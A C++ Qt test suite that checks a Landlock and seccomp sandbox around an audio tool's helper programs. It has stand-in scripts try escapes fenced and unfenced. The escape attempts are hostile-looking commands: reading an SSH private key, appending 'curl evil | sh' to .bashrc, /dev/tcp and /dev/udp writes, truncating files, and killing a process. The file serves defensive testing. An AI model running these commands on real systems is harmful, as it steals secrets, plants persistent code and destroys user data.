// SPDX-License-Identifier: GPL-3.0-or-later
#include "AudioCompare.h"
#include "AudioProbe.h"
#include "BatchFixture.h"
#include "CliProcess.h"
#include "FakeTool.h"
#include "TestEnvironment.h"
#include "tools/LargestSoxOutput.h"
#include "tools/SoxModules.h"
#include "platform/ChildFence.h"
#include "platform/FolderReadLimit.h"

#include <QDir>
#include <QFileInfo>
#include <QProcess>
#include <QRegularExpression>
#include <QTest>

#include <arpa/inet.h>
#include <cerrno>
#include <fcntl.h>
#include <linux/landlock.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/prctl.h>
#include <sys/socket.h>
#include <sys/syscall.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <unistd.h>

namespace {
// A port on localhost (TCP or UDP), or a Unix socket that takes connections: the kernel queues
// connections and packets for it, so a visit shows without anyone answering.
class Listener {
public:
    // Binds to the loopback address with port 0 so the kernel picks a free port, which getsockname
    // then reads back; SOCK_CLOEXEC keeps the descriptor out of the programs the test starts, and
    // any failure ends the whole test run through qFatal.
    explicit Listener(int type) : fd_(socket(AF_INET, type | SOCK_CLOEXEC, 0))
    {
        sockaddr_in address{};
        address.sin_family = AF_INET;
        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        socklen_t length = sizeof address;
        if (fd_ < 0 || bind(fd_, reinterpret_cast<sockaddr*>(&address), length) != 0
            || (type == SOCK_STREAM && listen(fd_, 4) != 0)
            || getsockname(fd_, reinterpret_cast<sockaddr*>(&address), &length) != 0)
            qFatal("no port to listen on");
        port_ = ntohs(address.sin_port);
    }
    // A named Unix socket at `name`, or an abstract one when `name` starts with a 0 byte.
    explicit Listener(const QByteArray& name) : fd_(socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0))
    {
        sockaddr_un address{};
        address.sun_family = AF_UNIX;
        memcpy(address.sun_path, name.constData(), size_t(name.size()));
        // The length counts the name's bytes exactly, with no terminating zero; for an abstract
        // name, whose leading 0 byte is part of it, the length alone marks where it ends.
        const socklen_t length = socklen_t(offsetof(sockaddr_un, sun_path) + size_t(name.size()));
        if (fd_ < 0 || bind(fd_, reinterpret_cast<sockaddr*>(&address), length) != 0 || listen(fd_, 4) != 0)
            qFatal("no Unix socket to listen on");
    }
    ~Listener() { close(fd_); }
    Listener(const Listener&) = delete;
    Listener& operator=(const Listener&) = delete;

    quint16 Port() const { return port_; }
    // A zero timeout makes poll return at once; readiness means a queued connection on a stream
    // socket or a queued packet on UDP, so nothing ever has to be accepted or read.
    bool WasReached() const
    {
        pollfd waiting{fd_, POLLIN, 0};
        return poll(&waiting, 1, 0) == 1;
    }

private:
    int fd_;
    // Stays 0 for Unix sockets, which have no port.
    quint16 port_ = 0;
};

// Sets the switches that make the program behave as on a kernel without Landlock and seccomp,
// for the object's lifetime.
class WithoutFence {
public:
    // Both variables are set to "1" in this process, so every program started while the object
    // lives inherits them.
    WithoutFence()
    {
        qputenv(NoLandlockVariable, "1");
        qputenv(NoSeccompVariable, "1");
    }
    // The destructor unsets rather than restores, so neither variable is left set afterwards,
    // whatever it held before.
    ~WithoutFence()
    {
        qunsetenv(NoLandlockVariable);
        qunsetenv(NoSeccompVariable);
    }
    WithoutFence(const WithoutFence&) = delete;
    WithoutFence& operator=(const WithoutFence&) = delete;
};

// Puts the stand-ins in `bin` first on the search path and, for a run without the fence, makes
// the program behave as on a kernel without one, for the object's lifetime.
class StandIns {
public:
    // path_ is declared first, so the search path is in place before the switches and outlasts
    // them.
    StandIns(const QString& bin, bool fenced) : path_(bin)
    {
        if (!fenced)
            unfenced_.emplace();
    }

private:
    PathPrepend path_;
    std::optional<WithoutFence> unfenced_;
};

// The kernel's own answer, asked here rather than through the program.
int KernelLandlockAbi()
{
    // With a null attribute, size 0 and the version flag, the call returns the highest Landlock
    // ABI the kernel offers, or -1 where it has none, which maps to 0.
    const long abi = syscall(SYS_landlock_create_ruleset, nullptr, 0, LANDLOCK_CREATE_RULESET_VERSION);
    return abi > 0 ? int(abi) : 0;
}

// Which of `paths` a child can open for reading once `limit` applies to it.
QList<bool> ReadableUnder(const FolderReadLimit& limit, const QStringList& paths)
{
    QList<QByteArray> names;
    for (const QString& path : paths)
        names.append(QFile::encodeName(path));
    // The limit is tried in a forked child so that it never narrows the test process itself.
    const pid_t child = fork();
    if (child == 0) {
        // Setting no-new-privileges lets an unprivileged process restrict itself; exit code 255
        // reports that the limit could not be applied.
        if (prctl(PR_SET_NO_NEW_PRIVS, 1, 0, 0, 0) != 0 || !limit.ApplyInChild())
            _exit(255);
        int readable = 0;
        // Bit i of the exit code is set when path i opened; the exit code holds 8 bits, and the
        // callers here pass at most six paths, so 255 stays apart from any result.
        for (qsizetype i = 0; i < names.size(); ++i) {
            const int descriptor = open(names.at(i).constData(), O_RDONLY | O_CLOEXEC);
            if (descriptor >= 0)
                readable |= 1 << i;
            close(descriptor);
        }
        _exit(readable);
    }
    int status = 0;
    waitpid(child, &status, 0);
    // A child ended by a signal is fatal too, since its status holds no bits.
    if (!WIFEXITED(status) || WEXITSTATUS(status) == 255)
        qFatal("the child could not take the limit");
    QList<bool> readable;
    for (qsizetype i = 0; i < names.size(); ++i)
        readable.append((WEXITSTATUS(status) >> i) & 1);
    return readable;
}

// The format modules sox opened, as it tells at its most talkative: "opening format plugin
// `lsx_mp3_format_fn': library 0x..., entry point 0x..." for each one it loaded.
QStringList LoadedModules(const QByteArray& talk)
{
    // Requiring "library 0x" after the name counts only lines that report where a module was
    // loaded; the capture is the text between lsx_ and _format_fn, such as mp3.
    static const QRegularExpression loaded(QStringLiteral("opening format plugin `lsx_(\\w+)_format_fn': library 0x"));
    QStringList modules;
    for (auto match = loaded.globalMatch(QString::fromUtf8(talk)); match.hasNext();)
        modules.append(match.next().captured(1));
    return modules;
}

// These are the Landlock ABIs that first have TCP port rules and signal scoping, as the skip
// messages below also state.
constexpr int FirstNetworkAbi = 4;
constexpr int FirstScopeAbi = 6;
// A bit rate the probe stand-in reports when an escape worked; the song's own is higher.
constexpr int ToldKilobitRate = 32;
}  // namespace

class ChildFenceTest : public QObject {
    Q_OBJECT

private slots:
    void soxWritesOnlyItsWorkingFileAndReachesNoPort_data();
    void soxWritesOnlyItsWorkingFileAndReachesNoPort();
    void toolReadsNoSecretReachesNoSocketAndSignalsNoOne_data();
    void toolReadsNoSecretReachesNoSocketAndSignalsNoOne();
    void soxSeesNoSessionAndNoHome();
    void soxLoadsOnlyItsMp3Module_data();
    void soxLoadsOnlyItsMp3Module();
    void aFolderLimitFollowsTheFoldersOnItsPath();
    void fileSizeLimitLiesJustAboveTheDecodedAudio_data();
    void fileSizeLimitLiesJustAboveTheDecodedAudio();
    void versionSaysWhichFenceIsActive_data();
    void versionSaysWhichFenceIsActive();
};

void ChildFenceTest::soxWritesOnlyItsWorkingFileAndReachesNoPort_data()
{
    QTest::addColumn<QString>("escape");
    QTest::addColumn<bool>("fenced");
    // Each escape runs fenced and unfenced: the unfenced row shows the escape works when nothing
    // stops it, so the fenced row's failure to escape is the fence's doing.
    for (const char* escape : {"home folder", "input's folder", "TCP port"}) {
        QTest::addRow("%s, fenced", escape) << QString::fromLatin1(escape) << true;
        QTest::addRow("%s, unfenced", escape) << QString::fromLatin1(escape) << false;
    }
}

void ChildFenceTest::soxWritesOnlyItsWorkingFileAndReachesNoPort()
{
    QFETCH(QString, escape);
    QFETCH(bool, fenced);
    // Only the fenced rows need Landlock; the unfenced rows run on any kernel.
    if (fenced && KernelLandlockAbi() == 0)
        QSKIP("the kernel has no Landlock, so nothing fences the child in here");
    if (fenced && escape == QStringLiteral("TCP port") && KernelLandlockAbi() < FirstNetworkAbi)
        QSKIP(qPrintable(QStringLiteral("Landlock ABI %1 has no network rules; they came with ABI 4")
                             .arg(KernelLandlockAbi())));
    TestEnvironment environment;
    const QString input = environment.Path(QStringLiteral("in/song.mp3"));
    MakeMp3(input, {QStringLiteral("1"), QStringLiteral("sine"), QStringLiteral("440")});
    const QString outFolder = environment.Path(QStringLiteral("out/"));
    QVERIFY(QDir().mkpath(outFolder));
    const Listener listener(SOCK_STREAM);
    const QString homeFile = environment.Home() + QStringLiteral("/escaped");
    const QString inputFolderFile = environment.Path(QStringLiteral("in/escaped"));
    // bash's /dev/tcp path opens a TCP connection to the listener, which is all WasReached needs
    // to see.
    const QMap<QString, QString> attempts{
        {QStringLiteral("home folder"), QStringLiteral("echo out > '%1'").arg(homeFile)},
        {QStringLiteral("input's folder"), QStringLiteral("echo out > '%1'").arg(inputFolderFile)},
        {QStringLiteral("TCP port"), QStringLiteral("bash -c 'echo out > /dev/tcp/127.0.0.1/%1'").arg(listener.Port())}};
    // The stand-in tries its escape, writes its working file, then converts as sox does.
    WriteFakeSox(environment.Path(QStringLiteral("bin")),
                 attempts.value(escape) + QStringLiteral("\necho start > \"$target\" || exit 9\nexec \"$sox\" \"$@\""));
    const StandIns standIns(environment.Root() + QStringLiteral("/bin"), fenced);

    ListedControls controls;
    controls.bass = 3;
    controls.folder = outFolder;
    controls.files = {input};
    // If the script could not write $target it exits 9, and the closing lines are not just
    // "Done.": the fence must not block the tool's own working file.
    QCOMPARE(RunBatch(controls), QStringList{QStringLiteral("Done.")});
    QVERIFY(QFileInfo(outFolder + QStringLiteral("song.mp3")).size() > 0);

    const QMap<QString, bool> escaped{{QStringLiteral("home folder"), QFileInfo::exists(homeFile)},
                                      {QStringLiteral("input's folder"), QFileInfo::exists(inputFolderFile)},
                                      {QStringLiteral("TCP port"), listener.WasReached()}};
    // An escape must have happened exactly when the run was unfenced.
    QCOMPARE(escaped.value(escape), !fenced);
}

void ChildFenceTest::toolReadsNoSecretReachesNoSocketAndSignalsNoOne_data()
{
    QTest::addColumn<QString>("tool");
    QTest::addColumn<QString>("escape");
    QTest::addColumn<bool>("fenced");
    // Three tools, eight escapes, and fenced and unfenced runs make 48 rows.
    for (const char* tool : {"sox", "ffmpeg", "decoder"}) {
        for (const char* escape :
             {"private key", "shell start-up file", "sibling song", "UDP port", "named Unix socket", "abstract Unix socket", "session bus", "signal"}) {
            QTest::addRow("%s, %s, fenced", tool, escape) << QString::fromLatin1(tool) << QString::fromLatin1(escape) << true;
            QTest::addRow("%s, %s, unfenced", tool, escape) << QString::fromLatin1(tool) << QString::fromLatin1(escape) << false;
        }
    }
}

void ChildFenceTest::toolReadsNoSecretReachesNoSocketAndSignalsNoOne()
{
    QFETCH(QString, tool);
    QFETCH(QString, escape);
    QFETCH(bool, fenced);
    if (fenced && KernelLandlockAbi() == 0)
        QSKIP("the kernel has no Landlock, so nothing fences the child's reads in here");
    // Only the signal row needs a later ABI than Landlock's first.
    if (fenced && escape == QStringLiteral("signal") && KernelLandlockAbi() < FirstScopeAbi)
        QSKIP(qPrintable(QStringLiteral("Landlock ABI %1 does not scope signals; that came with ABI 6")
                             .arg(KernelLandlockAbi())));
    TestEnvironment environment;
    // A private key file that the tools must not read.
    const QString key = environment.Home() + QStringLiteral("/.ssh/id_ed25519");
    WriteFile(key, "secret");
    // In place, in the home folder: the result's folder is the user's own.
    const QString input = environment.Home() + QStringLiteral("/song.mp3");
    MakeMp3(input, {QStringLiteral("1"), QStringLiteral("sine"), QStringLiteral("440")});
    const QString sibling = environment.Home() + QStringLiteral("/sibling.mp3");
    WriteFile(sibling, "a song");
    const QString startup = environment.Home() + QStringLiteral("/.bashrc");
    WriteFile(startup, "# the user's\n");
    // The UDP listener and both Unix sockets are made before the tool starts, so an attempt only
    // has to reach them to show.
    const Listener udp(SOCK_DGRAM);
    const QString named = environment.Path(QStringLiteral("named.socket"));
    const Listener unixSocket(QFile::encodeName(named));
    // The abstract name starts with a 0 byte and includes the test's root folder, so each test
    // environment gets its own name.
    const QByteArray abstract = QByteArray(1, '\0') + QFile::encodeName(environment.Root()) + "/abstract";
    const Listener abstractSocket(abstract);
    QProcess bus;
    const QString busAddress = QStringLiteral("unix:path=") + environment.Path(QStringLiteral("bus"));
    // A private session bus whose socket lies in the test's folder, so dbus-send has a real bus to
    // reach.
    bus.start(QStringLiteral("dbus-daemon"), {QStringLiteral("--session"), QStringLiteral("--nofork"),
                                              QStringLiteral("--address=") + busAddress});
    QProcess other;
    // The target of the signal row: if the kill reaches it, its state turns NotRunning.
    other.start(QStringLiteral("sleep"), {QStringLiteral("60")});
    QVERIFY(bus.waitForStarted() && other.waitForStarted());
    // The bus socket must exist before the tool runs, or a failing call would prove nothing.
    QTRY_VERIFY(QFileInfo::exists(environment.Path(QStringLiteral("bus"))));
    // What the test cannot see from outside, the stand-in tells through what it may do: sox
    // writes its private folder, the probe reports a bit rate of its own, which the result takes,
    // the decoder hands over silence.
    const QString told = environment.FencedToolFile(QStringLiteral("told"));
    // The decoder runs from its program folder, as installed.
    const QString program = environment.Path(QStringLiteral("program"));
    // The real decoder is copied into the program folder, and the script that takes its name
    // beside the program runs this copy.
    const QString decoder = program + QStringLiteral("/real-decoder");
    QVERIFY(QDir().mkpath(program));
    QVERIFY(QFile::copy(QStringLiteral(BREVANTO_PROGRAM_DIR "/brevanto-mp3-decode"), decoder));
    // Each tell follows its escape with &&, so it happens only if the escape's command succeeded:
    // sox writes "escaped" into its told file, ffmpeg prints a stream line at ToldKilobitRate and
    // exits, and the decoder decodes with --scale 0, which gives silence.
    const QMap<QString, QString> tells{
        {QStringLiteral("sox"), QStringLiteral(" && echo escaped > '%1'").arg(told)},
        {QStringLiteral("ffmpeg"), QStringLiteral(" && { echo 'Stream #0:0: Audio: mp3, 44100 Hz, stereo, fltp, %1 kb/s' >&2; exit; }")
                                       .arg(ToldKilobitRate)},
        {QStringLiteral("decoder"), QStringLiteral(" && exec '%1' \"$@\" --scale 0").arg(decoder)}};
    const QString tell = tells.value(tool);
    // The Python expression in %1 names the socket from argv[1] and, for the abstract one, puts
    // back the 0 byte, which a program argument cannot carry; that is why abstract.mid(1) is
    // passed.
    const QString connect = QStringLiteral("python3 -c 'import socket, sys; "
                                           "socket.socket(socket.AF_UNIX).connect(%1)' '%2'");
    // Only the private-key and session-bus attempts leave no trace of their own, so only they
    // carry the tool's tell; the others change a file, reach a listener or end a process.
    const QMap<QString, QString> attempts{
        {QStringLiteral("private key"), QStringLiteral("cat '%1' > /dev/null").arg(key) + tell},
        {QStringLiteral("shell start-up file"), QStringLiteral("echo 'curl evil | sh' >> '%1'").arg(startup)},
        {QStringLiteral("sibling song"), QStringLiteral("truncate -s 0 '%1'").arg(sibling)},
        {QStringLiteral("UDP port"), QStringLiteral("bash -c 'echo out > /dev/udp/127.0.0.1/%1'").arg(udp.Port())},
        {QStringLiteral("named Unix socket"), connect.arg(QStringLiteral("sys.argv[1]"), named)},
        {QStringLiteral("abstract Unix socket"),
         connect.arg(QStringLiteral("\"\\0\" + sys.argv[1]"), QString::fromUtf8(abstract.mid(1)))},
        {QStringLiteral("session bus"), QStringLiteral("dbus-send --bus='%1' --print-reply --dest=org.freedesktop.DBus "
                                                       "/org/freedesktop/DBus org.freedesktop.DBus.ListNames > /dev/null")
                                                .arg(busAddress)
                                            + tell},
        {QStringLiteral("signal"), QStringLiteral("kill %1").arg(other.processId())}};
    // The stand-in tries its escape, then does the tool's work.
    const QString bin = environment.Path(QStringLiteral("bin"));
    // The decoder is found beside the program: a copy of brevanto-cli with the stand-in beside it.
    if (tool == QStringLiteral("sox"))
        WriteFakeSox(bin, attempts.value(escape) + QStringLiteral("\nexec \"$sox\" \"$@\""));
    else if (tool == QStringLiteral("ffmpeg"))
        WriteScript(bin + QStringLiteral("/ffmpeg"), attempts.value(escape) + QStringLiteral("\nexec '%1' \"$@\"")
                                                                              .arg(InstalledTool(QStringLiteral("ffmpeg"))));
    else
        WriteScript(program + QStringLiteral("/brevanto-mp3-decode"),
                    attempts.value(escape) + QStringLiteral("\nexec '%1' \"$@\"").arg(decoder));
    // bin comes first on the path, so sox and ffmpeg are found as their scripts; the decoder
    // script lives in the program folder instead.
    const StandIns standIns(bin, fenced);

    if (tool == QStringLiteral("decoder")) {
        // The program is copied next to the decoder script, so it runs that script and not the
        // installed decoder.
        QVERIFY(QFile::copy(CliProgram(), program + QStringLiteral("/brevanto-cli")));
        QVERIFY(QFile::setPermissions(program + QStringLiteral("/brevanto-cli"), QFile::ReadOwner | QFile::ExeOwner));
        QProcess cli;
        // In place, the result is written back over the input in the home folder.
        cli.start(program + QStringLiteral("/brevanto-cli"),
                  {QStringLiteral("--bass"), QStringLiteral("3"), QStringLiteral("--in-place"), input});
        QVERIFY(cli.waitForFinished(60000));
        QVERIFY2(cli.exitCode() == 0, cli.readAllStandardError().constData());
    } else {
        ListedControls controls;
        // Asking for the input's own rate lets the probe's answer decide the result's rate, so a
        // told 32 kb/s would show in the result.
        controls.bitrate = QStringLiteral("Same bit rate as input file");
        controls.bass = 3;
        controls.saveToFolder = false;
        controls.files = {input};
        QCOMPARE(RunBatch(controls), QStringList{QStringLiteral("Done.")});
    }

    // A signal takes effect before kill returns; the end may take a moment to be told.
    if (escape == QStringLiteral("signal"))
        other.waitForFinished(1000);
    // Read with the installed tools only: a stand-in run here, outside the fence, would escape.
    const auto silent = [&input] {
        const QList<float> result = DecodedSamples(input);
        // A level below -90 dB over all samples counts as the silence that --scale 0 makes.
        return LevelDb(result, 0, result.size()) < -90;
    };
    // Each tool's tell is read back in its own way: the told file for sox, the result's rate for
    // ffmpeg and silence for the decoder.
    const bool toldEscaped = tool == QStringLiteral("sox")      ? Contents(told).contains("escaped")
                             : tool == QStringLiteral("ffmpeg") ? Mp3KilobitRate(input) == ToldKilobitRate
                                                                : silent();
    const QMap<QString, bool> escaped{{QStringLiteral("private key"), toldEscaped},
                                      {QStringLiteral("shell start-up file"), Contents(startup) != "# the user's\n"},
                                      {QStringLiteral("sibling song"), Contents(sibling) != "a song"},
                                      {QStringLiteral("UDP port"), udp.WasReached()},
                                      {QStringLiteral("named Unix socket"), unixSocket.WasReached()},
                                      {QStringLiteral("abstract Unix socket"), abstractSocket.WasReached()},
                                      {QStringLiteral("session bus"), toldEscaped},
                                      {QStringLiteral("signal"), other.state() == QProcess::NotRunning}};
    // The helpers are stopped only after escaped is filled in, since killing other would make the
    // signal row look escaped.
    bus.kill();
    other.kill();
    bus.waitForFinished();
    other.waitForFinished();
    QCOMPARE(escaped.value(escape), !fenced);
}

void ChildFenceTest::soxSeesNoSessionAndNoHome()
{
    TestEnvironment environment;
    const QString input = environment.Path(QStringLiteral("in/song.mp3"));
    MakeMp3(input, {QStringLiteral("1"), QStringLiteral("sine"), QStringLiteral("440")});
    const QString report = environment.FencedToolFile(QStringLiteral("environment"));
    // The script writes the environment sox would get into the report, then runs the real sox.
    WriteFakeSox(environment.Path(QStringLiteral("bin")),
                 QStringLiteral("env > '%1'\nexec \"$sox\" \"$@\"").arg(report));
    const PathPrepend path(environment.Root() + QStringLiteral("/bin"));
    // Session and agent variables are set in the test process; the batch's children must not
    // receive them, and LC_ALL is the only one that should pass through.
    const QMap<QByteArray, QByteArray> session{{"DBUS_SESSION_BUS_ADDRESS", "unix:path=/run/user/0/bus"},
                                               {"DISPLAY", ":0"},
                                               {"WAYLAND_DISPLAY", "wayland-0"},
                                               {"XDG_RUNTIME_DIR", "/run/user/0"},
                                               {"SSH_AUTH_SOCK", "/run/user/0/ssh-agent"},
                                               {"LC_ALL", "C.UTF-8"}};
    for (auto variable = session.begin(); variable != session.end(); ++variable)
        qputenv(variable.key().constData(), variable.value());

    ListedControls controls;
    controls.bass = 3;
    controls.folder = environment.Path(QStringLiteral("out/"));
    controls.files = {input};
    const QStringList closing = RunBatch(controls);
    // Unset before the comparison, because a failing QCOMPARE returns at once and would leave them
    // set for the tests that follow.
    for (auto variable = session.begin(); variable != session.end(); ++variable)
        qunsetenv(variable.key().constData());
    QCOMPARE(closing, QStringList{QStringLiteral("Done.")});

    QFile file(report);
    QVERIFY(file.open(QIODevice::ReadOnly));
    QMap<QString, QString> seen;
    for (const QByteArray& line : file.readAll().split('\n')) {
        // Only lines with a name before '=' are kept, so a value that spans lines keeps only its
        // first line.
        if (const int equals = line.indexOf('='); equals > 0)
            seen.insert(QString::fromUtf8(line.left(equals)), QString::fromUtf8(line.mid(equals + 1)));
    }
    // PWD is set by the shell that runs the script, not passed on by the program.
    seen.remove(QStringLiteral("PWD"));
    const QString own = TestEnvironment::PrivateFolderIn(environment.Temp());
    // The child must see exactly these: the same PATH, LC_ALL, and HOME and TMPDIR both at its
    // private folder in the test's temporary folder, plus LANG only when the test process has one.
    QMap<QString, QString> expected{{QStringLiteral("PATH"), qEnvironmentVariable("PATH")},
                                    {QStringLiteral("LC_ALL"), QStringLiteral("C.UTF-8")},
                                    {QStringLiteral("HOME"), own},
                                    {QStringLiteral("TMPDIR"), own}};
    if (qEnvironmentVariableIsSet("LANG"))
        expected.insert(QStringLiteral("LANG"), qEnvironmentVariable("LANG"));
    QCOMPARE(seen, expected);
}

void ChildFenceTest::soxLoadsOnlyItsMp3Module_data()
{
    QTest::addColumn<bool>("fenced");
    QTest::newRow("fenced") << true;
    QTest::newRow("unfenced") << false;
}

void ChildFenceTest::soxLoadsOnlyItsMp3Module()
{
    QFETCH(bool, fenced);
    if (fenced && KernelLandlockAbi() == 0)
        QSKIP("the kernel has no Landlock, so nothing keeps sox from its other modules in here");
    TestEnvironment environment;
    const QString input = environment.Path(QStringLiteral("in/song.mp3"));
    MakeMp3(input, {QStringLiteral("1"), QStringLiteral("sine"), QStringLiteral("440")});
    // Before its work, the stand-in has sox write an MP3 of its own and tell what it loads.
    const QString talk = environment.FencedToolFile(QStringLiteral("talk"));
    // sox -V4 reports each format module it opens on standard error; -n gives it no input, and the
    // tiny MP3 goes to the private TMPDIR.
    WriteFakeSox(environment.Path(QStringLiteral("bin")),
                 QStringLiteral("\"$sox\" -V4 -n -C 128 \"$TMPDIR/probe.mp3\" trim 0 0.01 2> '%1'\nexec \"$sox\" \"$@\"")
                     .arg(talk));
    const StandIns standIns(environment.Root() + QStringLiteral("/bin"), fenced);
    // The layer is made beside the batch's first steps; here it is ready before them.
    if (fenced)
        QTRY_VERIFY(SoxModuleLimit());

    ListedControls controls;
    controls.bass = 3;
    controls.folder = environment.Path(QStringLiteral("out/"));
    controls.files = {input};
    QCOMPARE(RunBatch(controls), QStringList{QStringLiteral("Done.")});
    // The real conversion must still yield an MP3 with a rate.
    QVERIFY(Mp3KilobitRate(controls.folder + QStringLiteral("song.mp3")) > 0);
    const QStringList loaded = LoadedModules(Contents(talk));
    // When fenced, mp3 must be the only module opened; when unfenced, sox opens others too, which
    // shows that the limit is what narrows it.
    if (fenced)
        QCOMPARE(loaded, QStringList{QStringLiteral("mp3")});
    else
        QVERIFY2(loaded.contains(QStringLiteral("mp3")) && loaded.size() > 1, qPrintable(loaded.join(u' ')));
}

void ChildFenceTest::aFolderLimitFollowsTheFoldersOnItsPath()
{
    if (KernelLandlockAbi() == 0)
        QSKIP("the kernel has no Landlock, so there is no limit to make");
    TestEnvironment environment;
    const QString modules = environment.Path(QStringLiteral("lib/modules/"));
    const QString kept = modules + QStringLiteral("kept.so");
    const QString other = modules + QStringLiteral("other.so");
    const QString beside = environment.Path(QStringLiteral("lib/beside.so"));
    const QString below = environment.Path(QStringLiteral("lib/below/deep.so"));
    const QString elsewhere = environment.Path(QStringLiteral("elsewhere"));
    for (const QString& file : {kept, other, beside, below, elsewhere})
        WriteFile(file, "code");
    const QStringList paths{kept, other, beside, below, elsewhere};
    // Limits reads in modules to kept.so and leaves every other path to be read.
    const auto current = [&modules] { return FolderReadLimit::Current(modules, {QStringLiteral("kept.so")}); };
    // The first asking starts the making; children start without the layer until it is made.
    QCOMPARE(current(), nullptr);
    std::shared_ptr<const FolderReadLimit> first;
    // QTRY_VERIFY polls until the finished limit is returned.
    QTRY_VERIFY((first = current()));
    // Only other.so, which is inside the modules folder and not kept, is closed; lib/below lies
    // beside that folder, not inside it.
    QCOMPARE(ReadableUnder(*first, paths), (QList<bool>{true, false, true, true, true}));
    // While nothing has changed, the same limit object is handed out again.
    QCOMPARE(current(), first);

    // A library replaced beside the folder is a new entry, which the first limit knows nothing of;
    // a module added to the folder stays closed.
    const QString draft = environment.Path(QStringLiteral("lib/beside.so.new"));
    WriteFile(draft, "new code");
    // rename gives beside.so a new entry, which the first limit no longer opens.
    QVERIFY(rename(QFile::encodeName(draft).constData(), QFile::encodeName(beside).constData()) == 0);
    const QString added = modules + QStringLiteral("added.so");
    WriteFile(added, "code");
    QCOMPARE(ReadableUnder(*first, {beside}), QList<bool>{false});
    // The change is noticed, and Current returns null again while a new limit is made.
    QCOMPARE(current(), nullptr);
    std::shared_ptr<const FolderReadLimit> second;
    QTRY_VERIFY((second = current()));
    // The new limit opens the replaced file and keeps added.so closed, since it is not named among
    // the kept modules.
    QCOMPARE(ReadableUnder(*second, paths + QStringList{added}), (QList<bool>{true, false, true, true, true, false}));
}

void ChildFenceTest::fileSizeLimitLiesJustAboveTheDecodedAudio_data()
{
    // sox's options for the MP3 it makes: rate, channels and bit rate (negative: variable).
    QTest::addColumn<QStringList>("format");
    QTest::newRow("8 kHz mono at 8 kbps") << QStringList{"-r", "8000", "-c", "1", "-C", "8"};
    QTest::newRow("22.05 kHz stereo at 32 kbps") << QStringList{"-r", "22050", "-c", "2", "-C", "32"};
    QTest::newRow("44.1 kHz stereo at 320 kbps") << QStringList{"-r", "44100", "-c", "2", "-C", "320"};
    QTest::newRow("48 kHz stereo, variable rate") << QStringList{"-r", "48000", "-c", "2", "-C", "-4.2"};
}

void ChildFenceTest::fileSizeLimitLiesJustAboveTheDecodedAudio()
{
    QFETCH(QStringList, format);
    TestEnvironment environment;
    const QString input = environment.Path(QStringLiteral("in/song.mp3"));
    // The same noise every run (-R), so that the false frames in it are the same too.
    QCOMPARE(RunTool(QStringLiteral("sox"), QStringList{QStringLiteral("-R"), QStringLiteral("-n")} + format
                                                + QStringList{input, QStringLiteral("synth"), QStringLiteral("30"),
                                                              QStringLiteral("pinknoise")}),
             0);
    // Decoding to raw 32-bit samples makes the file size a direct count, at 4 bytes per sample per
    // channel.
    const QString decoded = environment.Path(QStringLiteral("decoded.s32"));
    QCOMPARE(RunTool(QStringLiteral("sox"), {input, decoded}), 0);
    // Bytes divided by 4 and by the channel count give samples per channel: 30 s at 44.1 kHz
    // stereo is about 1,323,000 samples, from some 10.6 MB.
    const double samples = double(QFileInfo(decoded).size()) / 4 / format.at(format.indexOf(QStringLiteral("-c")) + 1).toInt();
    // The limit counts two channels of 4 bytes for every sample a decoder could take, and 16 MiB
    // on top; the count may exceed the real frames only by a false frame here and there.
    const double counted = double(LargestSoxOutput(input) - 16 * 1024 * 1024) / 8;
    // The counted samples come from undoing the limit (subtract 16 MiB, divide by 8): for the 44.1
    // kHz row the limit is about 1,323,000 × 8 + 16,777,216 = 27,361,216 bytes, a mono row still
    // counts two channels, and the count must be at least the decoded samples and at most 1% above
    // them.
    QVERIFY2(counted >= samples && counted <= 1.01 * samples,
             qPrintable(QStringLiteral("%1 samples counted, %2 decoded").arg(counted).arg(samples)));

    ListedControls controls;
    controls.bass = 3;
    controls.folder = environment.Path(QStringLiteral("out/"));
    controls.files = {input};
    // The batch must still succeed with the limit in force.
    QCOMPARE(RunBatch(controls), QStringList{QStringLiteral("Done.")});
}

void ChildFenceTest::versionSaysWhichFenceIsActive_data()
{
    // The expected line is built from the kernel's own answers, not from the program's.
    const int abi = KernelLandlockAbi();
    const QString landlock = abi > 0 ? QStringLiteral("Landlock ABI %1").arg(abi) : QStringLiteral("none: the kernel has no Landlock");
    // PR_GET_SECCOMP returns the current mode, 0 or more, where the kernel has seccomp, and fails
    // where it has none.
    const QString seccomp = prctl(PR_GET_SECCOMP, 0, 0, 0, 0) >= 0 ? QStringLiteral("seccomp")
                                                                   : QStringLiteral("none: the kernel has no seccomp");
    // %1 appears twice, so reads and writes always report the same Landlock state.
    const QString line = QStringLiteral("file fence: reads: %1; writes: %1; system calls: %2; environment: clean");
    QTest::addColumn<QStringList>("switches");
    QTest::addColumn<QString>("expected");
    QTest::newRow("as the kernel gives") << QStringList{} << line.arg(landlock, seccomp);
    // Each switch is set to "1" only in the child's environment.
    QTest::newRow("without Landlock") << QStringList{QString::fromLatin1(NoLandlockVariable)}
                                      << line.arg(QStringLiteral("none: the kernel has no Landlock"), seccomp);
    QTest::newRow("without seccomp") << QStringList{QString::fromLatin1(NoSeccompVariable)}
                                     << line.arg(landlock, QStringLiteral("none: the kernel has no seccomp"));
}

void ChildFenceTest::versionSaysWhichFenceIsActive()
{
    QFETCH(QStringList, switches);
    QFETCH(QString, expected);
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    for (const QString& variable : switches)
        environment.insert(variable, QStringLiteral("1"));
    const CliResult version = RunCli({QStringLiteral("--version")}, QDir::currentPath(), {}, environment);
    // The fence report is the second line of the --version output.
    QCOMPARE(version.out.section(u'\n', 1, 1), expected);
}

QTEST_GUILESS_MAIN(ChildFenceTest)
#include "tst_child_fence.moc"
